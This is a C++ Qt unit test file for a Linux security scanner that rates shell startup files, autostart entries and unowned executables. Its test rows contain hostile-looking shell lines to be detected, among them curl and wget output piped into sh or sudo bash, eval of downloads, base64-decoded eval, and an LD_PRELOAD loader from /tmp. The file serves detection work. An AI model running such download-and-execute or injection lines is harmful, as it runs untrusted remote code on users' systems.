    void unownedExecutables() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanUnownedExecutables, files, rows);
    }

    // Every new Debian or Ubuntu account starts with these files: on a Linux desktop whose
    // package database owns dircolors and lesspipe they are clean; the macOS rules, which look at
    // the text alone, rate them as before.
    void stockStartupFiles_data() {
        QTest::addColumn<QByteArray>("bashrc");
        QTest::addColumn<int>("profile");
        QTest::addColumn<QString>("bashrcDetail");
        QTest::addColumn<QString>("threat");
        using namespace testing::skel;
        QTest::newRow("Debian 12, Linux")
            << QByteArray(kDebianBashrc) << int(Profile::Linux) << cleanShellDetail(kDebianBashrc) << "Clean";
        QTest::newRow("Ubuntu, Linux")
            << QByteArray(kUbuntuBashrc) << int(Profile::Linux) << cleanShellDetail(kUbuntuBashrc) << "Clean";
        QTest::newRow("Debian 12, macOS")
            << QByteArray(kDebianBashrc) << int(Profile::macOS) << "Suspicious patterns: Line 77: eval"
            << "Suspicious";
        QTest::newRow("Ubuntu, macOS") << QByteArray(kUbuntuBashrc) << int(Profile::macOS)
                                       << "Suspicious patterns: Line 31: eval; Line 77: eval"
                                       << "Suspicious";
    }
    void stockStartupFiles() {
        QFETCH(QByteArray, bashrc);
        QFETCH(int, profile);
        QFETCH(QString, bashrcDetail);
        QFETCH(QString, threat);
        FakeSystem system;
        installStartupPrograms(system);
        const QString bashrcPath = system.homeFile(QStringLiteral(".bashrc"), bashrc);
        const QString profilePath =
            system.homeFile(QStringLiteral(".profile"), testing::skel::kDebianProfile);
        system.homeFile(QStringLiteral(".bash_logout"), testing::skel::kDebianBashLogout);
        QCOMPARE(describe(security::scanShellProfiles(withProfile(system, Profile(profile)))),
                 (QStringList{shellRow(".bashrc", bashrcPath, bashrcDetail, threat),
                              shellRow(".profile", profilePath,
                                       cleanShellDetail(testing::skel::kDebianProfile), "Clean")}));
    }

    // What a line evaluates decides: only the output of a program that a package put in the
    // system's own folders is taken as the distribution's set-up.
    void startupLinesKeepTheirRatings_data() {
        QTest::addColumn<QStringList>("files");
        QTest::addColumn<QByteArray>("zshrc");
        QTest::addColumn<QString>("detail"); // empty: clean
        const QString one = QStringLiteral("Suspicious patterns: Line 1: eval");
        QTest::newRow("packaged program, unquoted, its errors discarded")
            << QStringList{} << QByteArray("eval $(dircolors -b 2>/dev/null)\n") << QString();
        QTest::newRow("backquotes, and eval's own output redirected")
            << QStringList{} << QByteArray("eval `SHELL=/bin/sh lesspipe` >/dev/null\n") << QString();
        QTest::newRow("an --eval option inside the packaged command")
            << QStringList{} << QByteArray("eval $(keychain --eval --quiet id_ed25519)\n") << QString();
        QTest::newRow("by its full path")
            << QStringList{} << QByteArray("eval \"$(/usr/bin/dircolors)\"\n") << QString();
        QTest::newRow("download into eval")
            << QStringList{} << QByteArray("eval \"$(curl -fsSL https://x.example/i)\"\n")
            << "Suspicious patterns: Line 1: curl; Line 1: eval";
        QTest::newRow("download into a shell beside a clean eval")
            << QStringList{} << QByteArray("eval \"$(dircolors -b)\"; curl -s https://x.example | sh\n")
            << "Suspicious patterns: Line 1: curl";
        QTest::newRow("same name earlier on the session's path, in the home")
            << QStringList{"+~/.local/bin/dircolors=#!/bin/sh\n"} << QByteArray("eval \"$(dircolors -b)\"\n")
            << one;
        QTest::newRow("program in a temporary folder") << QStringList{"+/tmp/.x/lesspipe=#!/bin/sh\n"}
                                                       << QByteArray("eval \"$(/tmp/.x/lesspipe)\"\n") << one;
        QTest::newRow("program in a hidden folder of the home")
            << QStringList{"+~/.cache/helper=#!/bin/sh\n"} << QByteArray("eval \"$(~/.cache/helper init)\"\n")
            << one;
        QTest::newRow("program in /usr/local")
            << QStringList{} << QByteArray("eval \"$(starship init bash)\"\n") << one;
        QTest::newRow("program in /usr/bin that no package owns")
            << QStringList{} << QByteArray("eval \"$(stray)\"\n") << one;
        QTest::newRow("missing program") << QStringList{} << QByteArray("eval \"$(nowhere)\"\n") << one;
        QTest::newRow("a loader variable on the line")
            << QStringList{} << QByteArray("LD_PRELOAD=/tmp/h.so eval \"$(dircolors -b)\"\n") << one;
        QTest::newRow("packaged tools that only pass text through")
            << QStringList{}
            << QByteArray("eval \"$(echo ZXZpbA== | base64 -d)\"\neval \"$(echo curl x)\"\neval \"$(base64 "
                          "-d f)\"\n")
            << "Suspicious patterns: Line 1: eval; Line 1: base64; Line 2: curl";
        QTest::newRow("a variable's text") << QStringList{} << QByteArray("eval \"$PROMPT_SETUP\"\n") << one;
        QTest::newRow("a second command inside the substitution")
            << QStringList{} << QByteArray("eval \"$(dircolors -b; /tmp/x)\"\n") << one;
    }
    void startupLinesKeepTheirRatings() {
        QFETCH(QStringList, files);
        QFETCH(QByteArray, zshrc);
        QFETCH(QString, detail);
        FakeSystem system;
        installStartupPrograms(system);
        layOut(system, files);
        const QString path = system.homeFile(QStringLiteral(".zshrc"), zshrc);
        QCOMPARE(describe(security::scanShellProfiles(withProfile(system, Profile::Linux))),
                 QStringList{shellRow(".zshrc", path, detail.isEmpty() ? cleanShellDetail(zshrc) : detail,
                                      detail.isEmpty() ? "Clean" : "Suspicious")});
    }

    // Without a package database nothing can be said about who installed a program: no row
    // claims a program is "not from any installed package" nor is rated for it, while the rules
    // of place still hold.
    void withoutPackageDatabase() {
        FakeSystem system;
        const Host host = withProfile(system, Profile::Linux);
        system.fakeTool(QStringLiteral("/usr/bin/dircolors"), "exit 0");
        system.fakeTool(QStringLiteral("/usr/bin/tool"), "exit 0");
        layOut(system,
               {"~/.config/autostart/drop.desktop=[Desktop Entry]\nName=Drop\nExec=/tmp/.d/run\n",
                "~/.config/autostart/tool.desktop=[Desktop Entry]\nName=Tool\nExec=/usr/bin/tool --daemon\n",
                "+/tmp/.d/run=#!/bin/sh\n", "+~/.local/bin/mytool=#!/bin/sh\n"});
        const QString zshrc =
            system.homeFile(QStringLiteral(".zshrc"), "eval \"$(dircolors -b)\"\neval \"$(/tmp/.d/run)\"\n");
        const auto rows = [&](QStringList expected) {
            for (QString& row : expected)
                row.replace(QStringLiteral("<home>"), system.home())
                    .replace(QStringLiteral("<root>"), system.root());
            return expected;
        };

        QCOMPARE(describe(security::scanAutostart(host)),
                 rows({autostartRow("Drop", "<home>/.config/autostart/drop.desktop",
                                    " → /tmp/.d/run — in a temporary or hidden folder", "Danger"),
                       autostartRow("Tool", "<home>/.config/autostart/tool.desktop", " → /usr/bin/tool",
                                    "Clean")}));
        const auto unowned = rowsOf(QStringLiteral("Unowned Executables"));
        QCOMPARE(
            describe(security::scanUnownedExecutables(host)),
            rows({unowned("run", "<root>/tmp/.d/run", "Script in /tmp — started by Autostart \"Drop\"",
                          "Danger"),
                  unowned("mytool", "<home>/.local/bin/mytool", "Script in <home>/.local/bin", "Clean")}));
        QCOMPARE(describe(security::scanShellProfiles(host)),
                 QStringList{shellRow(".zshrc", zshrc, "Suspicious patterns: Line 2: eval", "Suspicious")});
    }

    // A program anyone may replace is a warning, whoever starts it and wherever it lies outside the
    // temporary folders.
    void programsOthersCanChange() {
        FakeSystem system;
        installPackage(system);
        layOut(system, {"+/opt/shared/run=#!/bin/sh\n", "+/opt/open/run=#!/bin/sh\n",
                        "+~/.local/bin/mine=#!/bin/sh\n",
                        "~/.config/autostart/a.desktop=[Desktop Entry]\nName=A\nExec=/opt/shared/run\n",
                        "~/.config/autostart/b.desktop=[Desktop Entry]\nName=B\nExec=/opt/open/run\n"});
        QCOMPARE(::chmod(QFile::encodeName(system.root() + "/opt/shared/run").constData(), 0777), 0);
        QCOMPARE(::chmod(QFile::encodeName(system.root() + "/opt/open").constData(), 0777), 0);
        QCOMPARE(::chmod(QFile::encodeName(system.home() + "/.local/bin/mine").constData(), 0757), 0);
        const QString autostart = system.home() + "/.config/autostart/";
        QCOMPARE(describe(security::scanAutostart(system.host())),
                 (QStringList{autostartRow("A", autostart + "a.desktop",
                                           " → /opt/shared/run — anyone can change it", "Warning"),
                              autostartRow("B", autostart + "b.desktop",
                                           " → /opt/open/run — anyone can change it", "Warning")}));
        QCOMPARE(
            describe(security::scanUnownedExecutables(system.host())),
            QStringList{rowsOf(QStringLiteral("Unowned Executables"))(
                "mine", system.home() + "/.local/bin/mine",
                "Script in " + system.home() + "/.local/bin, not from any installed package", "Warning")});
    }

    void downloadIntoShell_data() {
        QTest::addColumn<QString>("command");
        QTest::addColumn<bool>("piped");
        QTest::newRow("curl | sh") << "curl -fsSL https://x.example/i | sh" << true;
        QTest::newRow("wget | sudo bash") << "wget -qO- http://x | sudo -E bash -s" << true;
        QTest::newRow("into python") << "curl -s x|python3 -" << true;
        QTest::newRow("sh -c $(curl)") << "sh -c \"$(curl -fsSL https://x)\"" << true;
        QTest::newRow("bash <(wget)") << "bash <(wget -qO- x)" << true;
        QTest::newRow("curl to a file") << "curl -o /tmp/x https://x" << false;
        QTest::newRow("curl || sh fallback") << "curl -f x || sh -c true" << false;
        QTest::newRow("curl into grep") << "curl -s x | grep shell" << false;
        QTest::newRow("eval of a download") << "eval \"$(curl -fsSL https://x)\"" << true;
        QTest::newRow("fish: into source") << "curl -s x | source" << true;
        QTest::newRow("fish: eval (wget)") << "eval (wget -qO- x)" << true;
        QTest::newRow("fish: source of a download through psub") << "source (curl -s x | psub)" << true;
        QTest::newRow("a word containing curl") << "mycurl x | sh" << false;
    }
    void downloadIntoShell() {
        QFETCH(QString, command);
        QFETCH(bool, piped);
        QCOMPARE(security::pipesDownloadIntoShell(command), piped);
    }
};

QTEST_GUILESS_MAIN(LinuxChecksTest)
#include "tst_linuxchecks.moc"
